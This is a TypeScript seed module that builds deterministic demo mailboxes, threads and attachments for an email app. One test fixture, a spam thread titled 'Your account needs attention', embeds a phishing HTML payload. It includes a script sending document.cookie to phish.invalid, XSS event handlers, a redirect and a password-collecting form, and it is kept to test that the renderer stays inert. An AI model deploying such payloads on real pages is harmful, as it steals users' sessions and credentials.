import { chartPng, makePdf, photoPng } from './files';
import { escapeHtml, htmlToText, snippetOf } from './html';
import { Rand } from './rand';
import { seedHostile } from './seed_hostile';
import { seedOrganiser } from './seed_organiser';
import { CLIENTS, CLUB, COLLEAGUES, FRIENDS, ME_CLUB, ME_HOME, ME_WORK, P, SPAMMERS } from './seed_people';
import { type Body, type Kind, TEMPLATES, makeCtx } from './seed_templates';
import {
  type Addr,
  type AttachmentRec,
  type Folder,
  MailState,
  type MessageRec,
  type ThreadRec,
} from './state';

/**
 * Descriptions give ages and gaps in minutes, while the state stores milliseconds; these factors
 * convert between them.
 */
const MIN = 60_000;
const HOUR = 60 * MIN;

/**
 * An attachment as a description gives it; buildMessage adds the id. For a picture shown inside
 * the HTML, cid has to equal the name after "cid:" in the image's source.
 */
export type AttachmentInput = {
  filename: string;
  contentType: string;
  bytes: Buffer;
  inline?: boolean;
  cid?: string;
};

/**
 * Just the sender and the body are required. buildMessage fills in the rest, mostly with null,
 * false or an empty list.
 */
export type MessageInput = {
  from: Addr;
  to?: Addr[];
  cc?: Addr[];
  replyTo?: Addr[];
  body: Body;
  /**
   * When set, this wins over the read flag that addThread works out from `unread`.
   */
  seen?: boolean;
  outgoing?: boolean;
  attachments?: AttachmentInput[];
  receipt?: MessageRec['receipt'];
  security?: MessageRec['security'];
  delivery?: MessageRec['delivery'];
  listUnsubscribe?: string;
  /** Minutes between this message and the one before it. */
  gap?: number;
};

/**
 * Messages are listed oldest first, because addThread dates them from the end of the list
 * backwards.
 */
export type ThreadInput = {
  accountId: string;
  subject: string;
  /**
   * The age of the newest message, measured back from the `end` given to addThread. Older messages
   * lie further back by their gaps.
   */
  ageMinutes: number;
  messages: MessageInput[];
  folder?: Folder;
  split?: string | null;
  labels?: string[];
  starred?: boolean;
  pinned?: boolean;
  important?: boolean;
  muted?: boolean;
  archived?: boolean;
  snoozedUntil?: number | null;
  aiSummary?: string | null;
  spamReasons?: string[];
  /** Marks the newest incoming message unseen, unless a message sets `seen` itself. */
  unread?: boolean;
};

/**
 * The user's own address in each account, keyed by account id. It serves as the default recipient
 * of a message and as the user's side in the random conversations.
 */
export const ACCOUNT_ME: Record<string, Addr> = { acc_work: ME_WORK, acc_home: ME_HOME, acc_club: ME_CLUB };

/** Files that several messages share; generated once per state. */
export type SeedFiles = {
  pdf: (title: string, lines: string[]) => Buffer;
  photo: (a: string, b: string) => Buffer;
};

const files: SeedFiles = {
  pdf: (title, lines) => makePdf(title, lines),
  photo: (a, b) => photoPng(a, b),
};

/** A stored message from its description; `to` defaults to the account's own address. */
export function buildMessage(
  state: MailState,
  threadId: string,
  accountId: string,
  m: MessageInput,
  date: number,
  seen: boolean,
): MessageRec {
  // Ids restart at a1 in each message, so an attachment is identified by message id and attachment
  // id together.
  const attachments: AttachmentRec[] = (m.attachments ?? []).map((a, k) => ({
    id: `a${k + 1}`,
    filename: a.filename,
    contentType: a.contentType,
    inline: a.inline === true,
    cid: a.cid,
    bytes: a.bytes,
  }));
  const html = m.body.html ?? null;
  // Text is null only when HTML exists without a text version. A body with just text "Hi" gives
  // html null and text "Hi", one with just HTML gives text null, and an empty body gives text "".
  const text = m.body.html === undefined ? (m.body.text ?? '') : (m.body.text ?? null);
  // The HTML is converted only when text is null; an empty text counts as present and is kept.
  const plainText = text ?? htmlToText(html ?? '');
  // The plain text feeds both the snippet and searchText, which is lowercased here once so that a
  // search need not do it per message. If the account id is unknown, the recipient falls back to
  // the sender.
  return {
    id: state.newId('m'),
    threadId,
    from: m.from,
    to: m.to ?? [ACCOUNT_ME[accountId] ?? m.from],
    cc: m.cc ?? [],
    replyTo: m.replyTo ?? [],
    date,
    html,
    text,
    plainText,
    snippet: snippetOf(plainText),
    searchText: plainText.toLowerCase(),
    seen: m.seen ?? seen,
    outgoing: m.outgoing === true,
    attachments,
    receipt: m.receipt ?? null,
    security: m.security ?? null,
    delivery: m.delivery ?? null,
    listUnsubscribe: m.listUnsubscribe ?? null,
  };
}

/** Adds one conversation to the state. Shared by the seed and by mail arriving or sent later. */
export function addThread(state: MailState, input: ThreadInput, end: number): ThreadRec {
  // Taken before the messages are built, because each of them stores the id of its conversation.
  const id = state.newId('t');
  const dates: number[] = [];
  let at = end - input.ageMinutes * MIN;
  // Walks from the newest message to the oldest, stepping back by the gap of the message just
  // dated. With age 25 and gaps 600, 180, 120, 60 and 30, the five messages lie 415, 235, 115, 55
  // and 25 minutes before `end`. The first message's gap has nothing before it and does not
  // matter.
  for (let i = input.messages.length - 1; i >= 0; i--) {
    dates[i] = at;
    at -= (input.messages[i].gap ?? 95) * MIN;
  }
  // For incoming, outgoing, incoming, outgoing this is 2. With no incoming message it is -1, which
  // matches no index, so nothing is marked unseen.
  const lastIncoming = input.messages.map((m) => !m.outgoing).lastIndexOf(true);
  // Outgoing messages count as seen. An incoming one is unseen only if the conversation is unread
  // and it is the last incoming one, unless the message sets `seen` itself.
  const messages = input.messages.map((m, i) =>
    buildMessage(
      state,
      id,
      input.accountId,
      m,
      dates[i],
      m.outgoing === true || !(input.unread === true && i === lastIncoming),
    ),
  );
  const folder = input.folder ?? 'inbox';
  // The sequence number is the current count plus one, so it stays unique as long as conversations
  // are added and not removed. A conversation that starts in the trash gets the inbox as its
  // restore folder, since untrash would otherwise leave it where it is.
  const thread: ThreadRec = {
    id,
    seq: state.threads.length + 1,
    accountId: input.accountId,
    subject: input.subject,
    split: input.split ?? null,
    folder,
    restoreFolder: folder === 'trash' ? 'inbox' : folder,
    archived: input.archived === true,
    starred: input.starred === true,
    pinned: input.pinned === true,
    important: input.important === true,
    muted: input.muted === true,
    snoozedUntil: input.snoozedUntil ?? null,
    remindAt: null,
    labels: input.labels ?? [],
    aiSummary: input.aiSummary ?? null,
    messages,
    spamReasons: input.spamReasons ?? [],
    notify: {
      mode: null,
      extraChannels: [],
      sound: null,
      reminder: { channels: ['push'], sound: 'default' },
    },
    comments: [],
  };
  state.threads.push(thread);
  return thread;
}

function pdfAttachment(name: string, title: string, lines: string[]): AttachmentInput {
  return { filename: name, contentType: 'application/pdf', bytes: files.pdf(title, lines) };
}

/** The hand-made conversations that tests and the demo rely on. */
function seedFixtures(state: MailState, T: number): void {
  const work = 'acc_work';
  const home = 'acc_home';
  state.media.set('weekly-signups.png', {
    contentType: 'image/png',
    bytes: chartPng([42, 55, 48, 71, 66, 83, 90], '#6D5BFF'),
  });
  state.media.set('venue-lakehouse.png', { contentType: 'image/png', bytes: photoPng('#7FB3D5', '#1D3557') });

  // Five messages, only the third unseen: the conversation view must open the third and the fifth.
  addThread(
    state,
    {
      accountId: work,
      subject: 'Planning the offsite',
      ageMinutes: 25,
      important: true,
      labels: ['Projects'],
      aiSummary: 'Offsite on 12–13 June at the lakehouse; Tom asks about travel budget, Lena books the bus.',
      messages: [
        {
          from: P.priya,
          to: [ME_WORK, P.tom, P.lena],
          body: {
            html: '<p>Hi all,</p><p>Let’s plan the team offsite. I am thinking <b>12–13 June</b> at the lakehouse venue:</p><p><img src="/api/media/venue-lakehouse.png" alt="The lakehouse" width="320" height="200"></p><p>Agenda draft attached. Thoughts?</p><p>Priya</p>',
          },
          attachments: [
            pdfAttachment('Offsite agenda.pdf', 'Team offsite agenda', [
              'Day 1: strategy and roadmap',
              'Day 2: workshops and retro',
              'Dinner at the lakehouse at 19:00',
            ]),
          ],
          gap: 600,
        },
        {
          from: ME_WORK,
          outgoing: true,
          to: [P.priya, P.tom, P.lena],
          body: { text: 'Sounds great. June works for me. Do we need a bus from the office?\n\nAlex' },
          gap: 180,
        },
        {
          from: P.tom,
          to: [ME_WORK, P.priya, P.lena],
          seen: false,
          body: {
            text: 'Count me in. What is the travel budget per person? Some of us come from the Berlin office.\n\nTom',
          },
          gap: 120,
        },
        {
          from: P.lena,
          to: [ME_WORK, P.priya, P.tom],
          body: { text: 'I can book the bus. 40 seats should be enough.\n\nLena' },
          gap: 60,
        },
        {
          from: P.priya,
          to: [ME_WORK, P.tom, P.lena],
          body: {
            text: 'Thanks Lena! Tom, budget is 250 per person for travel. Alex, can you confirm the venue deposit?\n\nPriya',
          },
          gap: 30,
        },
      ],
    },
    T,
  );

  // A hostile mail, kept as it arrived, for testing that the app's renderer runs and loads nothing.
  // The spam check catches it: it is filed in Spam with the reasons.
  addThread(
    state,
    {
      accountId: work,
      subject: 'Your account needs attention',
      ageMinutes: 50,
      unread: true,
      folder: 'spam',
      spamReasons: [
        'Look-alike sender: “acc0unt-verify.example” spells “account” with a zero',
        'Urgent request: confirm your details within 24 hours',
      ],
      messages: [
        {
          from: P.security,
          body: {
            html:
              '<html><head><meta http-equiv="refresh" content="0;url=https://phish.invalid/login"><title>Account notice</title>' +
              "<script>fetch('https://phish.invalid/steal?c=' + document.cookie); window.location = 'https://phish.invalid/';</script></head>" +
              '<body onload="document.body.innerHTML=\'hacked\'">' +
              '<p>Dear customer,</p><p>We noticed unusual sign-in activity on your account. Confirm your details within 24 hours to avoid suspension.</p>' +
              '<form action="https://phish.invalid/collect" method="post"><input type="password" name="password" placeholder="Password"><button type="submit">Confirm</button></form>' +
              '<p><a href="javascript:alert(\'gotcha\')">Review your account</a> · <a href="https://phish.invalid/verify" onclick="alert(\'clicked\')">Verify now</a></p>' +
              '<img src="x" onerror="alert(\'img\')" alt="">' +
              '<img src="http://tracker.invalid/pixel.gif" alt="">' +
              '<p>The Account Security Team</p></body></html>',
          },
        },
      ],
    },
    T,
  );

  addThread(
    state,
    {
      accountId: home,
      subject: 'The Weekly Brief: the week in five minutes',
      ageMinutes: 130,
      split: 'news',
      labels: ['Newsletters'],
      unread: true,
      messages: [
        {
          from: P.weekly,
          replyTo: [{ name: 'Weekly Brief editors', email: 'editors@weeklybrief.example' }],
          listUnsubscribe:
            '<https://weeklybrief.example/unsubscribe?u=8842>, <mailto:unsubscribe@weeklybrief.example?subject=unsubscribe>',
          body: {
            html:
              '<table width="100%" cellpadding="0" cellspacing="0" style="background-color:#f4f4f7;font-family:Georgia,serif"><tr><td align="center">' +
              '<table width="600" style="background:#ffffff;color:#16131f"><tr><td style="background-color:#12A594;color:#fff;padding:20px;font-size:24px">The Weekly Brief</td></tr>' +
              '<tr><td><img src="https://cdn.weeklybrief.example/hero/8842.jpg" width="600" alt="This week" style="display:block"></td></tr>' +
              '<tr><td style="padding:16px"><h2 style="color:#12A594">Five things to know</h2><ol><li>Rates hold steady.</li><li>Energy bills ease.</li><li>A new rail line opens.</li><li>Tech shares rally.</li><li>Rain all weekend.</li></ol></td></tr>' +
              '<tr><td style="padding:0 16px"><table width="100%"><tr><td width="50%"><img src="https://cdn.weeklybrief.example/cards/rail.jpg" width="280" alt="Rail"></td><td width="50%"><img src="https://cdn.weeklybrief.example/cards/rates.jpg" width="280" alt="Rates"></td></tr></table></td></tr>' +
              '<tr><td style="padding:16px;font-size:12px;color:#8a8a8e">Sent to alex.morgan@mailbox.test · <a href="https://weeklybrief.example/unsubscribe?u=8842">Unsubscribe</a></td></tr></table>' +
              '<img src="https://px.newsletter-stats.example/open.gif?u=8842" width="1" height="1" alt=""><img src="https://open.mailtrack.example/o/8842.png" alt="">' +
              '</td></tr></table>',
          },
        },
      ],
    },
    T,
  );

  addThread(
    state,
    {
      accountId: work,
      subject: 'Weekly metrics',
      ageMinutes: 200,
      split: 'team',
      unread: true,
      messages: [
        {
          from: P.marco,
          to: [ME_WORK, P.priya],
          body: {
            html:
              '<p>Hi both, here are this week’s numbers.</p>' +
              '<table style="border-collapse:collapse;font-family:Arial,sans-serif;font-size:14px"><tr style="background-color:#6D5BFF;color:#ffffff"><th style="padding:6px 12px">Metric</th><th style="padding:6px 12px">This week</th><th style="padding:6px 12px">Change</th></tr>' +
              '<tr><td style="padding:6px 12px;border-bottom:1px solid #ddd">Sign-ups</td><td style="padding:6px 12px;border-bottom:1px solid #ddd">1,284</td><td style="padding:6px 12px;color:#0B7A3B">+12%</td></tr>' +
              '<tr><td style="padding:6px 12px;border-bottom:1px solid #ddd">Active teams</td><td style="padding:6px 12px;border-bottom:1px solid #ddd">312</td><td style="padding:6px 12px;color:#0B7A3B">+4%</td></tr>' +
              '<tr><td style="padding:6px 12px">Churn</td><td style="padding:6px 12px">1.9%</td><td style="padding:6px 12px;color:#CC2B31">+0.2 pt</td></tr></table>' +
              '<p><img src="/api/media/weekly-signups.png" alt="Sign-ups per day" width="360" height="160"></p><p>Marco</p>',
          },
        },
      ],
    },
    T,
  );

  addThread(
    state,
    {
      accountId: work,
      subject: 'Invoice INV-2041 overdue',
      ageMinutes: 320,
      labels: ['Clients', 'Finance'],
      important: true,
      starred: true,
      unread: true,
      messages: [
        {
          from: P.james,
          body: {
            text: 'Hi Alex,\n\nOur records show invoice INV-2041 is 14 days overdue. A copy is attached. Could you check with your finance team?\n\nJames',
          },
          receipt: { state: null, mismatch: false, to: P.james.email },
          attachments: [
            pdfAttachment('INV-2041.pdf', 'Invoice INV-2041', [
              'Globex Ltd',
              'Consulting, March: 4,800.00',
              'Due: 14 days ago',
              'Total: 4,800.00',
            ]),
          ],
        },
      ],
    },
    T,
  );

  addThread(
    state,
    {
      accountId: home,
      subject: 'Photos from the weekend',
      ageMinutes: 420,
      labels: ['Family'],
      starred: true,
      unread: true,
      messages: [
        {
          from: P.sam,
          to: [ME_HOME],
          body: {
            html: '<p>Hey! Here are the best ones. The sunset one is my favourite:</p><p><img src="cid:sunset@sam" alt="Sunset" width="320" height="200"></p><p>Sam</p>',
          },
          attachments: [
            { filename: 'lake.png', contentType: 'image/png', bytes: files.photo('#A8DADC', '#457B9D') },
            { filename: 'cabin.png', contentType: 'image/png', bytes: files.photo('#E9C46A', '#264653') },
            {
              filename: 'sunset.png',
              contentType: 'image/png',
              bytes: files.photo('#F4A261', '#E76F51'),
              inline: true,
              cid: 'sunset@sam',
            },
          ],
        },
      ],
    },
    T,
  );

  addThread(
    state,
    {
      accountId: work,
      subject: 'Speaker agreement – please confirm receipt',
      ageMinutes: 560,
      labels: ['Clients'],
      unread: true,
      messages: [
        {
          from: P.hannah,
          body: {
            text: 'Dear Alex,\n\nPlease find the speaker agreement for the Brightside summit. A quick confirmation that you received it would be great.\n\nHannah',
          },
          receipt: { state: null, mismatch: true, to: 'hannah.cole@privatemail.example' },
          attachments: [
            pdfAttachment('Speaker agreement.pdf', 'Speaker agreement', [
              'Brightside Summit',
              'Session: 40 minutes',
              'Travel covered up to 400',
            ]),
          ],
        },
      ],
    },
    T,
  );

  addThread(
    state,
    {
      accountId: work,
      subject: 'Partner launch announcement',
      ageMinutes: 900,
      folder: 'done',
      messages: [
        {
          from: ME_WORK,
          outgoing: true,
          to: [P.sofia, P.james, P.mei, { email: 'partners@oldvendor.example' }],
          cc: [{ email: 'press@nowhere.example' }],
          body: {
            html: '<p>Dear partners,</p><p>We are launching the new review queue next month. Early access starts on the 1st.</p><p>Alex Morgan<br>Head of Operations, Northwind</p>',
          },
          delivery: [
            { recipient: P.sofia.email, kind: 'read' },
            { recipient: P.james.email, kind: 'delivered' },
            { recipient: P.mei.email, kind: 'delayed' },
            { recipient: 'partners@oldvendor.example', kind: 'failed' },
            { recipient: 'press@nowhere.example', kind: 'rejected' },
          ],
          gap: 60,
        },
        {
          from: P.sofia,
          body: { text: 'Congratulations on the launch! We will share it with our team.\n\nSofia' },
        },
        {
          from: ME_WORK,
          outgoing: true,
          to: [P.sofia],
          body: { text: 'Thank you Sofia!\n\nAlex' },
          delivery: [{ recipient: P.sofia.email, kind: 'relayed' }],
        },
      ],
    },
    T,
  );

  addThread(
    state,
    {
      accountId: work,
      subject: 'Patient data export – encrypted',
      ageMinutes: 1300,
      labels: ['Clients'],
      messages: [
        {
          from: P.oliver,
          security: 'encrypted',
          body: {
            text: 'Alex,\n\nThe export you asked for is ready. I sent it encrypted with your public key. Please delete it after the import.\n\nOliver',
          },
        },
      ],
    },
    T,
  );

  addThread(
    state,
    {
      accountId: work,
      subject: 'Quarterly compliance statement',
      ageMinutes: 2000,
      messages: [
        {
          from: P.compliance,
          security: 'signed',
          body: {
            html: '<p>Dear colleague,</p><p>Please read and acknowledge the quarterly compliance statement by the end of the month.</p><p>Northwind Compliance</p>',
          },
        },
      ],
    },
    T,
  );

  addThread(
    state,
    {
      accountId: home,
      subject: 'Your Parcelly order 5521 is delayed',
      ageMinutes: 700,
      split: 'receipts',
      labels: ['Receipts'],
      messages: [
        {
          from: P.parcelly,
          listUnsubscribe: '<mailto:leave@parcelly.example?subject=unsubscribe>',
          body: {
            html: '<p>Sorry, your order <b>#5521</b> is running late. New delivery date: Friday.</p><p>The Parcelly team</p>',
          },
        },
      ],
    },
    T,
  );
}

/**
 * A recipe for one random conversation: its kind decides the account, the senders and the
 * templates, and the other fields decide where it lies and how old it is.
 */
type Slot = {
  kind: Kind;
  folder: Folder;
  /**
   * Lower and upper bound of the age in minutes.
   */
  age: [number, number];
  archived?: boolean;
  /**
   * Gives the conversation a snooze that ends in the future.
   */
  snooze?: boolean;
  /**
   * Makes a conversation of one outgoing message with nothing received.
   */
  sentOnly?: boolean;
};

/**
 * The Record type makes the compiler demand an entry for a new kind. The values must be ids that
 * also appear in ACCOUNT_ME and in the accounts of seedState.
 */
const ACCOUNT_FOR: Record<Kind, string> = {
  team: 'acc_work',
  client: 'acc_work',
  news: 'acc_home',
  receipt: 'acc_home',
  personal: 'acc_home',
  club: 'acc_club',
  spam: 'acc_home',
};

/**
 * The other party is drawn from the list for the slot's kind.
 */
const SENDERS: Record<Kind, Addr[]> = {
  team: COLLEAGUES,
  client: CLIENTS,
  news: [P.weekly, P.digest, P.bookshelf],
  receipt: [P.parcelly, P.cloudbill, P.skyways, P.energy],
  personal: FRIENDS,
  club: CLUB,
  spam: SPAMMERS,
};

/**
 * Kinds without an entry get a split of null. The values are ids from state.splits.
 */
const SPLIT_FOR: Partial<Record<Kind, string>> = { team: 'team', news: 'news', receipt: 'receipts' };

/**
 * Lists 283 slots in total: 122 in the inbox including 10 snoozed, 124 done, 22 spam and 15 in the
 * trash. Order matters, because seedBulk draws its random numbers slot by slot; moving a line
 * changes the conversations that follow.
 */
function slots(): Slot[] {
  const out: Slot[] = [];
  const add = (n: number, slot: Slot) => {
    // Pushes the same object n times, so a slot must be read and never modified.
    for (let i = 0; i < n; i++) out.push(slot);
  };
  // Ages are written as days times 24 times 60, so this range runs from one minute to 30 days.
  add(22, { kind: 'team', folder: 'inbox', age: [1, 30 * 24 * 60] });
  add(20, { kind: 'news', folder: 'inbox', age: [60, 40 * 24 * 60] });
  add(14, { kind: 'receipt', folder: 'inbox', age: [60, 45 * 24 * 60] });
  add(26, { kind: 'client', folder: 'inbox', age: [10, 30 * 24 * 60] });
  add(18, { kind: 'personal', folder: 'inbox', age: [30, 40 * 24 * 60] });
  add(12, { kind: 'club', folder: 'inbox', age: [60, 50 * 24 * 60] });
  add(10, { kind: 'client', folder: 'inbox', age: [60, 10 * 24 * 60], snooze: true });
  // Team and client get 18 each and the other four kinds 12 each, which makes 84 finished
  // conversations between one and 120 days old.
  for (const kind of ['team', 'client', 'personal', 'receipt', 'news', 'club'] as Kind[]) {
    add(kind === 'team' || kind === 'client' ? 18 : 12, {
      kind,
      folder: 'done',
      age: [24 * 60, 120 * 24 * 60],
    });
  }
  add(20, { kind: 'client', folder: 'done', age: [60, 60 * 24 * 60], sentOnly: true });
  // Archived conversations begin at 120 days, where the range of the ordinary finished ones ends,
  // and reach back to 400.
  add(10, { kind: 'client', folder: 'done', age: [120 * 24 * 60, 400 * 24 * 60], archived: true });
  add(10, { kind: 'personal', folder: 'done', age: [120 * 24 * 60, 400 * 24 * 60], archived: true });
  add(22, { kind: 'spam', folder: 'spam', age: [30, 30 * 24 * 60] });
  // No restore folder is given, so addThread makes these return to the inbox when they are taken
  // out of the trash.
  add(8, { kind: 'news', folder: 'trash', age: [24 * 60, 30 * 24 * 60] });
  add(7, { kind: 'receipt', folder: 'trash', age: [24 * 60, 30 * 24 * 60] });
  return out;
}

/**
 * Turns each slot into a conversation. Every draw from r advances one shared sequence, so an
 * added, removed or reordered draw changes everything generated after it for the same seed.
 */
function seedBulk(state: MailState, r: Rand, T: number): void {
  // Keyed by file name and kept for this run; a repeated name reuses the bytes made for its first
  // use.
  const pdfCache = new Map<string, Buffer>();
  for (const slot of slots()) {
    const templates = TEMPLATES.filter((t) => t.kind === slot.kind);
    // Needs at least one template of the slot's kind, so a new kind has to come with one.
    const tpl = r.pick(templates);
    const them = r.pick(SENDERS[slot.kind]);
    const accountId = ACCOUNT_FOR[slot.kind];
    const me = ACCOUNT_ME[accountId];
    // One context serves the subject, bodies, file name and summary of a conversation, so the
    // details they take from it agree.
    const c = makeCtx(r, them, me);
    // A conversation may stop partway through its template, which varies the lengths and leaves
    // some without a reply.
    const turnCount = slot.sentOnly ? 1 : r.int(1, tpl.turns.length);
    // Only team mail gets a copied colleague, in about 40 percent of cases, and the sender is left
    // out of the choice.
    const cc = slot.kind === 'team' && r.chance(0.4) ? [r.pick(COLLEAGUES.filter((p) => p !== them))] : [];
    const messages: MessageInput[] = [];
    for (let i = 0; i < turnCount; i++) {
      // The turns alternate: indexes 0 and 2 come from the other party, index 1 from the user. A
      // sent-only conversation is the user's throughout.
      const fromMe = slot.sentOnly ? true : i % 2 === 1;
      // A sent-only conversation uses the second turn, the one written as the user's reply. If the
      // template has a single turn, Math.min(1, 0) falls back to index 0.
      const body = tpl.turns[slot.sentOnly ? Math.min(1, tpl.turns.length - 1) : i](c);
      // Copies and the unsubscribe header belong to incoming messages, delivery reports to
      // outgoing ones. The chance of a report is drawn for outgoing messages alone, so the number
      // of draws depends on the turns.
      messages.push({
        from: fromMe ? me : them,
        to: fromMe ? [them] : [me],
        cc: fromMe ? [] : cc,
        outgoing: fromMe,
        body,
        gap: r.int(20, 900),
        listUnsubscribe: !fromMe && tpl.listUnsubscribe ? tpl.listUnsubscribe(c) : undefined,
        delivery:
          fromMe && r.chance(0.3)
            ? [{ recipient: them.email, kind: r.pick(['delivered', 'read', 'accepted']) }]
            : undefined,
      });
    }
    if (tpl.attach === 'pdf') {
      // Drops everything except ASCII letters, digits, underscores, hyphens and spaces, then cuts
      // at 40 characters: "Invoice #12: March" becomes "Invoice 12 March.pdf". A subject with
      // nothing left gives "document.pdf".
      const name = `${
        tpl
          .subject(c)
          .replace(/[^\w\- ]+/g, '')
          .trim()
          .slice(0, 40) || 'document'
      }.pdf`;
      const bytes =
        pdfCache.get(name) ??
        makePdf(tpl.subject(c), [`From: ${them.name ?? them.email}`, `Reference ${c.n}`]);
      pdfCache.set(name, bytes);
      // The file goes on the opening message, which exists because a conversation has at least one
      // turn.
      messages[0].attachments = [{ filename: name, contentType: 'application/pdf', bytes }];
    }
    const ageMinutes = r.int(slot.age[0], slot.age[1]);
    // Stars and importance are limited to these two folders. The && stops before r.chance for the
    // others, so spam and trash use no draw for them.
    const live = slot.folder === 'inbox' || slot.folder === 'done';
    // A snooze ends between one hour and seven days after T. About 45 percent of inbox and spam
    // conversations start unread; finished and trashed ones start read.
    addThread(
      state,
      {
        accountId,
        subject: tpl.subject(c),
        ageMinutes,
        messages,
        folder: slot.folder,
        split: SPLIT_FOR[slot.kind] ?? null,
        labels: tpl.labels,
        archived: slot.archived,
        starred: live && r.chance(0.12),
        important: live && (slot.kind === 'team' || slot.kind === 'client') && r.chance(0.25),
        muted: slot.kind === 'news' && r.chance(0.1),
        snoozedUntil: slot.snooze ? T + r.int(60, 7 * 24 * 60) * MIN : null,
        aiSummary: tpl.summary && r.chance(0.6) ? tpl.summary(c) : null,
        spamReasons: tpl.spamReasons,
        unread: slot.folder === 'inbox' || slot.folder === 'spam' ? r.chance(0.45) : false,
      },
      T,
    );
  }
}

/** Conversations that the drafted replies of the review queue belong to. */
function seedReviewThreads(state: MailState, T: number): Record<string, ThreadRec> {
  // Adds a conversation with one unread incoming text message. `extra` is spread last, so it can
  // replace any of the defaults above it.
  const ask = (
    accountId: string,
    from: Addr,
    subject: string,
    body: string,
    age: number,
    extra: Partial<ThreadInput> = {},
  ) =>
    addThread(
      state,
      {
        accountId,
        subject,
        ageMinutes: age,
        unread: true,
        messages: [{ from, body: { text: body } }],
        ...extra,
      },
      T,
    );
  // The keys travel with the conversations to seedOrganiser, so renaming one here means checking
  // that module too. Ages range from 75 minutes to 2900, about two days.
  return {
    move: ask(
      'acc_work',
      P.sofia,
      'Can we move Thursday’s call?',
      'Hi Alex,\n\nSomething came up on Thursday. Could we move our call to Friday morning, or early next week?\n\nThanks,\nSofia',
      75,
      { labels: ['Clients'], pinned: true },
    ),
    quote: ask(
      'acc_work',
      P.mei,
      'Quote for 40 seats',
      'Hello Alex,\n\nWe would like a quote for 40 seats on the annual plan, starting as soon as possible. Do you offer a discount for non-profits?\n\nMei',
      140,
      { labels: ['Clients'] },
    ),
    speaker: ask(
      'acc_work',
      P.hannah,
      'Speaker slot at the Brightside summit',
      'Hi Alex,\n\nWould you like to speak at our summit in September? We have a 40-minute slot on day two. We cover travel.\n\nHannah',
      260,
      { important: true },
    ),
    budget: ask(
      'acc_work',
      P.priya,
      'Budget sign-off for the Q3 campaign',
      'Alex,\n\nI need your sign-off on the Q3 campaign budget (38k). Which budget code should it go under? And is the agency fee included?\n\nPriya',
      380,
      { split: 'team', important: true },
    ),
    intro: ask(
      'acc_work',
      P.james,
      'Intro: Oliver ↔ Alex',
      'Hi both,\n\nOliver, meet Alex, who runs operations at Northwind. Alex, Oliver leads IT at Umbrella Health and is looking at AI mail tools. I will let you two take it from here.\n\nJames',
      1500,
      { labels: ['Clients'] },
    ),
    delay: ask(
      'acc_work',
      P.oliver,
      'Delivery delay on the hardware order',
      'Alex,\n\nThe laptops for the new team are delayed by two weeks. Can your IT team work with loaners until then?\n\nOliver',
      90,
    ),
    weekend: ask(
      'acc_home',
      P.jess,
      'Weekend plans?',
      'Hey Alex!\n\nAre you around this weekend? Thinking of a hike on Saturday, then pizza.\n\nJess',
      170,
    ),
    rota: ask(
      'acc_club',
      P.ben,
      'Regatta volunteer rota',
      'Hi,\n\nWe need six volunteers for the regatta. Can you put the rota in the newsletter and ask members to sign up?\n\nBen',
      610,
      { labels: ['Club'] },
    ),
    renewal: ask(
      'acc_work',
      P.sofia,
      'Renewal terms for next year',
      'Hi Alex,\n\nBefore we renew, could you confirm the price stays the same and that support response times are unchanged?\n\nSofia',
      2900,
      { labels: ['Clients'], starred: true },
    ),
  };
}

/** A complete, deterministic demo account for `seed`, with times relative to now. */
export function seedState(seed: number, now: () => number, demoEmail: string): MailState {
  const state = new MailState(now);
  // The only source of randomness in this module; the same seed and the same order of draws repeat
  // the same choices.
  const r = new Rand(seed);
  // Read once and passed to the seeding steps, so the ages of different conversations are measured
  // from the same moment.
  const T = now();
  state.user = {
    id: 'u_demo',
    name: 'Alex Morgan',
    email: demoEmail,
    role: 'owner',
    plan: 'pro',
    planName: 'Pro',
  };
  // The ids have to match the keys of ACCOUNT_ME and the values of ACCOUNT_FOR. The club account
  // shows the less usual cases: an empty name, and a failed sign-in with a message for the user.
  state.accounts = [
    {
      id: 'acc_work',
      email: ME_WORK.email,
      name: 'Northwind',
      color: '#3E63DD',
      signatureHtml: '<p>Alex Morgan<br>Head of Operations, Northwind</p>',
      status: 'ok',
      statusMessage: null,
    },
    {
      id: 'acc_home',
      email: ME_HOME.email,
      name: 'Personal',
      color: '#30A46C',
      signatureHtml: '<p>— Alex</p>',
      status: 'ok',
      statusMessage: null,
    },
    {
      id: 'acc_club',
      email: ME_CLUB.email,
      name: '',
      color: '#F76B15',
      signatureHtml: `<p>${escapeHtml('Alex Morgan · Treasurer, Riverside Rowing Club')}</p>`,
      status: 'auth_failed',
      statusMessage: 'Password changed — sign in again to keep syncing',
    },
  ];
  // Conversations refer to these ids in their `split` field, both in the hand-written ones and
  // through SPLIT_FOR.
  state.splits = [
    { id: 'team', name: 'Team' },
    { id: 'news', name: 'Newsletters' },
    { id: 'receipts', name: 'Receipts' },
  ];
  // Conversations refer to labels by name, so a renamed label must be renamed there as well. The
  // batch action refuses to add or remove those of kind "system".
  state.labels = [
    { name: 'Clients', color: '#3E63DD', kind: 'user' },
    { name: 'Finance', color: '#30A46C', kind: 'user' },
    { name: 'Travel', color: '#05A2C2', kind: 'user' },
    { name: 'Family', color: '#E5484D', kind: 'user' },
    { name: 'Projects', color: '#8E4EC6', kind: 'user' },
    { name: 'Club', color: '#F76B15', kind: 'user' },
    { name: 'Receipts', color: '#6F7380', kind: 'user' },
    { name: 'Newsletters', color: '#8A8A8E', kind: 'system' },
    { name: 'ai/needs-reply', color: '#6D5BFF', kind: 'system' },
  ];
  // The queries are stored as plain text in the search syntax, covering a flag, a label, an
  // attachment test and a sender.
  state.savedSearches = [
    { name: 'Unread from clients', query: 'is:unread label:Clients' },
    { name: 'With attachments', query: 'has:attachment' },
    { name: 'From Priya', query: 'from:priya' },
  ];
  // Names in braces are placeholders and are stored unfilled. One entry has a subject and the
  // others do not.
  state.snippets = [
    {
      name: 'Thanks',
      html: '<p>Hi {first_name},</p><p>Thanks for getting back to me — much appreciated.</p><p>{my_name}</p>',
    },
    {
      name: 'Meeting follow-up',
      subject: 'Follow-up from our meeting',
      html: '<p>Hi {first_name},</p><p>Thanks for your time today. As promised, here are the next steps:</p><ul><li>…</li></ul><p>Best,<br>{my_name}</p>',
    },
    {
      name: 'Out of office',
      html: '<p>Hi {first_name}, I am out of the office until Monday and will reply then. — {my_name}</p>',
    },
  ];
  // The mailbox settings are keyed by account id, with a different vibration for each account.
  state.settings = {
    'writing.check': 'suggest',
    'notifications.mailboxes': {
      acc_work: { vibrate: 'double' },
      acc_home: { vibrate: 'short' },
      acc_club: { vibrate: 'none' },
    },
  };

  // The hand-written conversations come first and use no random draws, so their sequence numbers
